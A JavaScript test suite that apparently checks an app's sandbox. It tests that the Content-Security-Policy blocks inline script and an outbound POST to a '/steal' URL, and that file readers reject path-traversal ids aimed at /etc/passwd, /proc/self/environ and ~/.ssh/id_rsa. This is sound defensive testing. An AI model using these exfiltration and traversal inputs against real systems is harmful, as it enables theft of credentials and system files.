// What a page gone wrong can reach in the real window: its Content-Security-Policy runs no inline
// script and sends nothing but to the app and the Gemini endpoint, and the native readers give it
// recordings only.
import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';
import { startGroup } from '../lib/fixtures.mjs';

describe('page limits', () => {
  let group;
  before(async () => {
    group = await startGroup('page-limits');
  });
  after(() => group?.finish());

  test('an inline script does not run and a foreign request is refused', async () => {
    const outcome = await group.driver.executeAsyncScript(`
      const done = arguments[arguments.length - 1];
      const violated = [];
      document.addEventListener('securitypolicyviolation', (event) => violated.push(event.violatedDirective));
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true';
      document.head.appendChild(script);
      fetch('http://127.0.0.1:9/steal', { method: 'POST', body: 'x' })
        .then(() => 'sent', (failure) => 'refused: ' + failure.name)
        .then((fetched) => setTimeout(() => done({ ran: window.__inlineRan === true, fetched, violated }), 300));
    `);
    assert.equal(outcome.ran, false);
    assert.equal(outcome.fetched, 'refused: TypeError');
    assert.ok(outcome.violated.some((directive) => directive.startsWith('script-src')), JSON.stringify(outcome));
    assert.ok(outcome.violated.some((directive) => directive.startsWith('connect-src')), JSON.stringify(outcome));
  });

  test('the readers refuse a file outside the recordings folder', async () => {
    const refusals = await group.driver.executeAsyncScript(`
      const done = arguments[arguments.length - 1];
      const bridge = window.__corvana;
      const said = (promise) => promise.then(() => 'read', (failure) => String(failure));
      Promise.all([
        said(bridge.invoke('read_audio_file', { path: '/etc/passwd' })),
        said(bridge.invoke('read_audio_file', { id: '../../../../etc/passwd' })),
        said(bridge.invoke('read_audio_piece', { id: '/proc/self/environ', offset: 0, length: 10 })),
        said(bridge.invoke('prepare_recording', { id: '../.ssh/id_rsa', inline_bytes: 0 })),
      ]).then(done);
    `);
    assert.deepEqual(refusals, [
      'Failed to open file /etc/passwd: Not a recording in the recordings folder',
      "No recording with the id '../../../../etc/passwd'",
      "No recording with the id '/proc/self/environ'",
      "No recording with the id '../.ssh/id_rsa'",
    ]);
  });
});
